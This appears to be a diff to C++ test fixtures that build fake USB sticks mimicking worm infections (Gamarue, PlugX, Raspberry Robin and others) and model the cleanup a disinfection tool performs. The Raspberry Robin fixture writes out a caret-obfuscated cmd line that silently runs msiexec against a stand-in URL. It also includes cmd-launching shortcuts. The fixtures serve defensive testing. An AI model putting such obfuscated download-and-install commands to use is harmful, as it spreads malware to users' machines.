@@ -142,7 +142,7 @@ WormStick VbsWorm() {
       .File("My Report.docx", kWormFileValue, Office("word/document.xml"), kOwners)
       .File("My Report.docx.lnk", kArchive,
             Lnk(kCmd, start + "My\" \"Report.docx&exit", kShell32, 1), kWorm)
-      .Folder("Photos", 0x16, kOwners)
+      .Folder("Photos", kHiddenSystem, kOwners)
       .File("Photos/beach.jpg", kArchive, Jpeg("sand and sea"), kOwners)
       .Folder("Photos/2023", 0x00, kOwners)
       .File("Photos/2023/kid.png", kArchive, Png("first steps"), kOwners)
@@ -165,7 +165,7 @@ WormStick Gamarue() {
   shortcut.iconIndex = 7;
   return StickBuilder("gamarue", "Gamarue")
       .BlankFolder(blank, "Recovered files")
-      .Folder(blank, 0x16, kOwners)
+      .Folder(blank, kHiddenSystem, kOwners)
       .File(blank + "/desktop.ini", kHiddenSystem,
             "[.ShellClassInfo]\r\nIconResource=%SystemRoot%\\system32\\SHELL32.dll,7\r\n", kOwners)
       .File(blank + "/CV.pdf", kArchive, Pdf("Curriculum vitae"), kOwners)
@@ -190,10 +190,10 @@ WormStick PlugX() {
   shortcut.showCommand = 7;
   return StickBuilder("plugx", "PlugX")
       .BlankFolder(blank, "Recovered files")
-      .Folder(blank, 0x16, kOwners)
+      .Folder(blank, kHiddenSystem, kOwners)
       .File(blank + "/thesis.docx", kArchive, Office("word/document.xml"), kOwners)
       .File(blank + "/budget.xlsx", kArchive, Office("xl/workbook.xml"), kOwners)
-      .Folder("RECYCLER.BIN", 0x16, kWorm)
+      .Folder("RECYCLER.BIN", kHiddenSystem, kWorm)
       .File("RECYCLER.BIN/desktop.ini", kHiddenSystem,
             "[.ShellClassInfo]\r\nCLSID={645FF040-5081-101B-9F08-00AA002F954E}\r\n", kWorm)
       .Folder("RECYCLER.BIN/files", 0x06, kWorm)
@@ -218,7 +218,7 @@ WormStick RaspberryRobin() {
       .File("Recovery.lnk", kArchive, WriteShortcut(shortcut), kWorm)
       .File("qjM.chK", kHiddenSystem,
             "   ^s^e^t A=ms^iexec\r\n%A% /q /i \"http://example.invalid/q\"\r\n", kWorm)
-      .Folder("Archive", 0x16, kOwners)
+      .Folder("Archive", kHiddenSystem, kOwners)
       .File("Archive/photos.zip", kArchive, Office("photos"), kOwners)
       .File("Recipes.docx", kArchive, Office("word/document.xml"), kOwners)
       .LeftBySystemsAndOwners()
@@ -235,7 +235,7 @@ WormStick TangerineTurkey() {
       .File("rootdir/x817994.vbs", kArchive, "On Error Resume Next\r\nSet s = CreateObject(1)\r\n",
             kWorm)
       .File("Thesis.docx", kArchive, Office("word/document.xml"), kOwners)
-      .Folder("Music", 0x16, kOwners)
+      .Folder("Music", kHiddenSystem, kOwners)
       .File("Music/song.mp3", kArchive, Mp3("another song"), kOwners)
       .LeftBySystemsAndOwners()
       .Done();
@@ -284,6 +284,40 @@ WormStick WormStickNamed(const std::string& name) {
 
 std::string RootPart(const std::string& path) {
   return path.substr(0, path.find('/'));
+}
+
+StickTree PlantedTree(const WormStick& stick) {
+  StickTree tree;
+  for (const StickEntry& e : stick.entries) tree[e.path] = {e.isFolder, e.attributes, e.bytes};
+  return tree;
+}
+
+StickTree TreeAfterYes(const StickTree& before, const WormStick& stick) {
+  std::map<std::string, StickRole> roles;
+  for (const StickEntry& e : stick.entries) roles[RootPart(e.path)] = e.role;
+  StickTree after;
+  for (const auto& [path, node] : before) {
+    const std::string root = RootPart(path);
+    const auto role = roles.find(root);
+    if (role == roles.end()) throw std::invalid_argument("not on the stick: " + path);
+    if (role->second == StickRole::kWorm) continue;
+    TreeNode left = node;
+    std::string at = path;
+    if (role->second == StickRole::kOwners) {
+      at = stick.NameAfterYes(root) + path.substr(root.size());
+      if (path == root) left.attributes &= ~kHiddenSystem;
+    }
+    after[at] = left;
+  }
+  return after;
+}
+
+StickTree ContentAt(const StickTree& tree, const std::string& rootName) {
+  StickTree part;
+  for (const auto& [path, node] : tree) {
+    if (RootPart(path) == rootName) part[path] = {node.isFolder, 0, node.bytes};
+  }
+  return part;
 }
 
 }  // namespace dw::fakes
